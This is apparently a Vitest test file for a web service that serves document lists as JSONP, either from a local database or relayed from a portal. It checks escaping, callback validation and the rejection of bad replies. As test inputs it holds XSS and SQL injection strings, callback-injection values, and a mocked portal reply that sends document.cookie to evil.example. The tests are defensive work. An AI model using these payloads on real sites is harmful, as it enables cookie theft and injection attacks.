// The document service on its own: callback names, the local table through a stand-in
// database, and the relay to a stand-in portal that answers JSONP, garbage, or nothing.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import Fastify, { type FastifyInstance } from 'fastify';
import { createServer, type Server, type IncomingMessage } from 'node:http';
import type { AddressInfo } from 'node:net';
import { documentService } from '../src/server/endpoints/documents.js';
import type { AppContext } from '../src/server/app.js';
import { DbUnavailableError, type Databases } from '../src/server/db/types.js';
import { readJsonpList } from '../src/shared/jsonp.js';
import { serverContext } from '../src/server/context.js';

/**
 * Already holds a query string, so tests append further parameters with a leading &.
 */
const PATH = '/index.php?eID=pelmadox&action=getdocs';

type Query = (sql: string, params?: unknown[]) => Promise<{ rows: Record<string, unknown>[] }>;

/**
 * Registers only the context and the document service on a bare Fastify instance that never
 * listens; tests reach it through inject, and whoever calls this closes the app. An empty
 * portalLink selects the local table, a set one the relay. Without a query of its own the database
 * stub answers no rows.
 */
async function appWith(opts: { portalLink?: string; query?: Query; portalTimeoutMs?: number; portalMaxBytes?: number }): Promise<FastifyInstance> {
  const query: Query = opts.query ?? (async () => ({ rows: [] }));
  const site = { query } as unknown as Databases['site'];
  // The double cast passes a partial object off as the whole context: a service that starts
  // reading another setting or database finds undefined here, and the compiler won't say so.
  const ctx = { settings: { portalLink: opts.portalLink ?? '' }, dbs: { site, types: site } } as unknown as AppContext;
  const app = Fastify();
  await app.register(serverContext, ctx);
  await app.register(documentService, { portalTimeoutMs: opts.portalTimeoutMs ?? 300, portalMaxBytes: opts.portalMaxBytes ?? 10_000 });
  return app;
}

describe('document service, local table', () => {
  // Shared by the tests of this block and never cleared, so they look at the last entry or at the
  // growth in length, not at the total.
  const calls: { sql: string; params?: unknown[] }[] = [];
  const rows = [
    { id: 11, code: 'GR4310001', author: 'Α. Παπαδάκης', title: 'Σχέδιο', doctype: 3, year: 2010 },
    { id: 12, code: 'GR4310001', author: 'B', title: '<img src=x onerror=alert(1)>', doctype: 4, year: 2011 },
  ];
  let app: FastifyInstance;
  beforeAll(async () => {
    app = await appWith({
      query: async (sql, params) => {
        calls.push({ sql, params });
        // Only this one code has rows, so a wrong or missing first parameter shows up as an empty
        // list.
        return { rows: params?.[0] === 'GR4310001' ? rows : [] };
      },
    });
  });
  afterAll(() => app.close());

  it('answers the named callback with the rows of the code, as script text that is data', async () => {
    const res = await app.inject(`${PATH}&naturaid=GR4310001&responsecallback=jQuery18_2&_=1700000000000`);
    expect(res.statusCode).toBe(200);
    expect(res.headers['content-type']).toBe('application/javascript; charset=utf-8');
    expect(res.headers['x-content-type-options']).toBe('nosniff');
    // The title's markup goes out unchanged inside a JSON string; the script content type and
    // nosniff checked above are what tell a browser not to read the reply as HTML.
    expect(res.body).toBe(`jQuery18_2(${JSON.stringify(rows)});`);
    expect(calls.at(-1)!.params).toEqual(['GR4310001']);
  });

  // The last column is the number of queries expected. The code with a quote still costs one,
  // because it is an ordinary value that matches nothing, while the empty and the 65-character
  // code are answered without asking the database.
  it.each([
    ['a code no site has', 'GR0000000', 1],
    ['a code with a quote, as a bound parameter', "GR'; DROP TABLE site_documents;--", 1],
    ['an empty code, looked up nowhere', '', 0],
    ['an overlong code, looked up nowhere', 'G'.repeat(65), 0],
  ])('answers an empty list for %s', async (_label, code, queries) => {
    const before = calls.length;
    const res = await app.inject(`${PATH}&naturaid=${encodeURIComponent(code)}&responsecallback=cb&_=2`);
    expect(res.statusCode).toBe(200);
    expect(res.body).toBe('cb([]);');
    expect(calls.length - before).toBe(queries);
    // The text must arrive whole as the bound parameter, quote included, not escaped or cut.
    if (queries) expect(calls.at(-1)!.params).toEqual([code]);
  });

  // Each row is the piece of query string that follows a valid code, so the callback name alone
  // decides the refusal. Dotted names are refused although they are valid JavaScript, since they
  // could call a method that the page already has. The markup row is percent-encoded and reaches
  // the service as <script>.
  it.each([
    ['missing', ''],
    ['empty', '&responsecallback='],
    ['a call', '&responsecallback=alert(1)'],
    ['a statement', '&responsecallback=cb;alert(1)//'],
    ['markup', '&responsecallback=%3Cscript%3E'],
    ['a leading digit', '&responsecallback=1cb'],
    ['a dotted path to a method of the page', '&responsecallback=document.body.firstElementChild.click'],
    ['a dotted path', '&responsecallback=a.b'],
    ['longer than 64 characters', `&responsecallback=${'c'.repeat(65)}`],
  ])('refuses a callback name that is %s, querying nothing', async (_label, part) => {
    const before = calls.length;
    const res = await app.inject(`${PATH}&naturaid=GR4310001${part}`);
    expect(res.statusCode).toBe(400);
    // The refusal must not echo the rejected name back.
    expect(res.body).not.toContain('alert');
    expect(res.body).not.toContain('<script');
    expect(calls.length).toBe(before);
  });

  it('answers 404 for other services on the same path', async () => {
    expect((await app.inject('/index.php?eID=other&action=getdocs&responsecallback=cb')).statusCode).toBe(404);
    expect((await app.inject('/index.php?eID=pelmadox&action=delete&responsecallback=cb')).statusCode).toBe(404);
  });

  // Both failures give the same body and differ only in status: DbUnavailableError becomes 503,
  // any other error here 500. The message of the error must not reach the client.
  it.each([
    ['down', new DbUnavailableError('connect ECONNREFUSED'), 503],
    ['failing a query', new Error('relation "site_documents" does not exist'), 500],
  ])('names the failure "error" when the database is %s', async (_label, error, status) => {
    // Needs its own app, because the shared one has a query that succeeds; it is closed here as no
    // hook knows of it.
    const failing = await appWith({ query: async () => Promise.reject(error) });
    const res = await failing.inject(`${PATH}&naturaid=GR4310001&responsecallback=cb&_=3`);
    expect(res.statusCode).toBe(status);
    expect(res.body).toBe('error');
    await failing.close();
  });
});

describe('document service, stand-in pages of the portal', () => {
  let app: FastifyInstance;
  const seen: unknown[][] = [];
  beforeAll(async () => {
    app = await appWith({
      query: async (_sql, params) => {
        seen.push(params ?? []);
        return { rows: [{ id: 1, author: 'A&B', title: '<img src=x onerror=alert(1)>', year: 2001 }] };
      },
    });
  });
  afterAll(() => app.close());

  // The last column holds the parameters the query must receive. The first page takes the type
  // from its address, as the number 3 and not the text "3"; the second has no type in its address
  // and asks for 4. One address has plain brackets and the other %5B and %5D, so both spellings
  // have to work.
  it.each([
    ['the documents of one type', '/index.php?id=46&tx_pelmadox_pi2[doctype]=3&tx_pelmadox_pi2[nac]=GR4310001', ['GR4310001', 3]],
    ['the visual material', '/index.php?id=47&tx_pelmadox_pi3%5Bnac%5D=GR4310001', ['GR4310001', 4]],
  ])('lists %s with every text escaped', async (_label, url, params) => {
    const res = await app.inject(url);
    expect(res.statusCode).toBe(200);
    expect(res.headers['content-type']).toBe('text/html; charset=utf-8');
    expect(res.body).toContain('&lt;img src=x onerror=alert(1)&gt;');
    expect(res.body).toContain('A&amp;B');
    expect(res.body).not.toContain('<img');
    expect(seen.at(-1)).toEqual(params);
  });

  it('answers 404 for other pages', async () => {
    expect((await app.inject('/index.php?id=1')).statusCode).toBe(404);
    // The page id is a known one, but a doctype that isn't a number makes it 404 as well.
    expect((await app.inject('/index.php?id=46&tx_pelmadox_pi2[doctype]=x&tx_pelmadox_pi2[nac]=GR1')).statusCode).toBe(404);
  });
});

describe('document service, relayed from the portal', () => {
  let portal: Server;
  let portalLink = '';
  let closedLink = '';
  const requests: URL[] = [];
  const docs = [{ id: 5, author: 'Portal', title: 'Τίτλος <b>x</b>', extra: { nested: true } }];

  // The portal's answer chosen by the site code asked for.
  const answers: Record<string, (cb: string, res: import('node:http').ServerResponse) => void> = {
    GOOD: (cb, res) => res.end(`${cb}(${JSON.stringify(docs)});`),
    // Has no closing semicolon, yet the test expects "cb([]);", so the relay has to write the call
    // anew instead of copying the portal's text.
    EMPTY: (cb, res) => res.end(`${cb}([])`),
    GARBAGE: (_cb, res) => res.end('<html><body>Fatal error: mysql gone away</body></html>'),
    // Begins with a well-formed call, so a check of the start alone would let the rest through to
    // run in the page.
    SCRIPT: (cb, res) => res.end(`${cb}([]);fetch('//evil.example/'+document.cookie)`),
    CALL: (cb, res) => res.end(`${cb}((function(){return []})());`),
    // Valid JSON in a valid call; only the demand for a list refuses it.
    OBJECT: (cb, res) => res.end(`${cb}({"id":1});`),
    OTHER: (_cb, res) => res.end('somethingElse([]);'),
    // The body is a good reply, so the status alone must cause the refusal.
    STATUS: (cb, res) => {
      res.statusCode = 500;
      res.end(`${cb}([]);`);
    },
    // Over 20,000 characters of otherwise valid JSONP, against the 10,000 that appWith sets as the
    // cap by default.
    HUGE: (cb, res) => res.end(`${cb}(${JSON.stringify([{ title: 'x'.repeat(20_000) }])});`),
    // Leaves the response open, so the relay's own time limit has to end the wait.
    SLOW: () => {
      /* never answers */
    },
  };

  beforeAll(async () => {
    portal = createServer((req: IncomingMessage, res) => {
      const url = new URL(req.url ?? '/', 'http://portal');
      requests.push(url);
      const answer = answers[url.searchParams.get('naturaid') ?? ''];
      res.setHeader('content-type', 'text/javascript');
      if (answer) answer(url.searchParams.get('responsecallback') ?? '', res);
      else res.end(`${url.searchParams.get('responsecallback')}([]);`);
    });
    // Port 0 lets the system pick a free port. The link ends in /portal so that a test can see the
    // relay keep the link's own path.
    await new Promise<void>((r) => portal.listen(0, '127.0.0.1', r));
    portalLink = `http://127.0.0.1:${(portal.address() as AddressInfo).port}/portal`;
    // Listens and closes again to learn a port on which nothing answers, so a connection there is
    // refused at once instead of timing out.
    const closed = createServer();
    await new Promise<void>((r) => closed.listen(0, '127.0.0.1', r));
    closedLink = `http://127.0.0.1:${(closed.address() as AddressInfo).port}/`;
    await new Promise<void>((r) => closed.close(() => r()));
  });
  afterAll(async () => {
    // The SLOW request may still hold a connection open, and close() calls back only when none is
    // left, so the connections are dropped first.
    portal.closeAllConnections();
    await new Promise<void>((r) => portal.close(() => r()));
  });

  it('calls the portal at its path with the code, the callback and the stamp, and passes its list on', async () => {
    // The local query rejects, so a reply of 200 also shows that a set portalLink keeps the local
    // table out of it.
    const app = await appWith({ portalLink, query: async () => Promise.reject(new Error('the local table is not used')) });
    const res = await app.inject(`${PATH}&naturaid=GOOD&responsecallback=jQuery1_2&_=42`);
    expect(res.statusCode).toBe(200);
    expect(readJsonpList(res.body, 'jQuery1_2')).toEqual(docs);
    const asked = requests.at(-1)!;
    expect(asked.pathname).toBe('/portal/index.php');
    // Compares the whole set of parameters, so one that is added or lost fails too.
    expect(Object.fromEntries(asked.searchParams)).toEqual({ eID: 'pelmadox', action: 'getdocs', naturaid: 'GOOD', responsecallback: 'jQuery1_2', _: '42' });
    await app.close();
  });

  it('sends the code percent-encoded', async () => {
    const app = await appWith({ portalLink });
    // Unencoded, this code would fall apart: naturaid would be "A", b would become a parameter of
    // its own, and # would start a fragment that is never sent.
    await app.inject(`${PATH}&naturaid=${encodeURIComponent('A&b=c #')}&responsecallback=cb&_=1`);
    expect(requests.at(-1)!.searchParams.get('naturaid')).toBe('A&b=c #');
    expect(requests.at(-1)!.searchParams.get('b')).toBeNull();
    await app.close();
  });

  // The relay's outcomes as status and body: 502 "parsererror" for a reply that isn't one plain
  // call of the asked callback with a list, or is too long; 502 "error" for a bad status; 504
  // "timeout" for silence. None of the portal's own text is passed on in these cases.
  it.each([
    ['an empty list', 'EMPTY', 200, 'cb([]);'],
    ['garbage', 'GARBAGE', 502, 'parsererror'],
    ['a script after the call', 'SCRIPT', 502, 'parsererror'],
    ['a call whose argument is code', 'CALL', 502, 'parsererror'],
    ['an object, not a list', 'OBJECT', 502, 'parsererror'],
    ['another callback', 'OTHER', 502, 'parsererror'],
    ['status 500', 'STATUS', 502, 'error'],
    ['a reply longer than the cap', 'HUGE', 502, 'parsererror'],
    ['nothing within the time limit', 'SLOW', 504, 'timeout'],
  ])('answers a portal that replies %s', async (_label, code, status, body) => {
    const app = await appWith({ portalLink, portalTimeoutMs: 300 });
    const res = await app.inject(`${PATH}&naturaid=${code}&responsecallback=cb&_=7`);
    expect(res.statusCode).toBe(status);
    expect(res.body).toBe(body);
    await app.close();
  });

  it('answers "error" when the portal cannot be reached', async () => {
    const app = await appWith({ portalLink: closedLink });
    const res = await app.inject(`${PATH}&naturaid=GOOD&responsecallback=cb&_=8`);
    expect(res.statusCode).toBe(502);
    expect(res.body).toBe('error');
    await app.close();
  });

  it('does not call the portal for an empty code', async () => {
    const app = await appWith({ portalLink });
    // The reply is the same empty list the local table gives; the unchanged number of requests
    // shows it was made without the portal.
    const before = requests.length;
    const res = await app.inject(`${PATH}&naturaid=&responsecallback=cb&_=9`);
    expect(res.body).toBe('cb([]);');
    expect(requests.length).toBe(before);
    await app.close();
  });
});
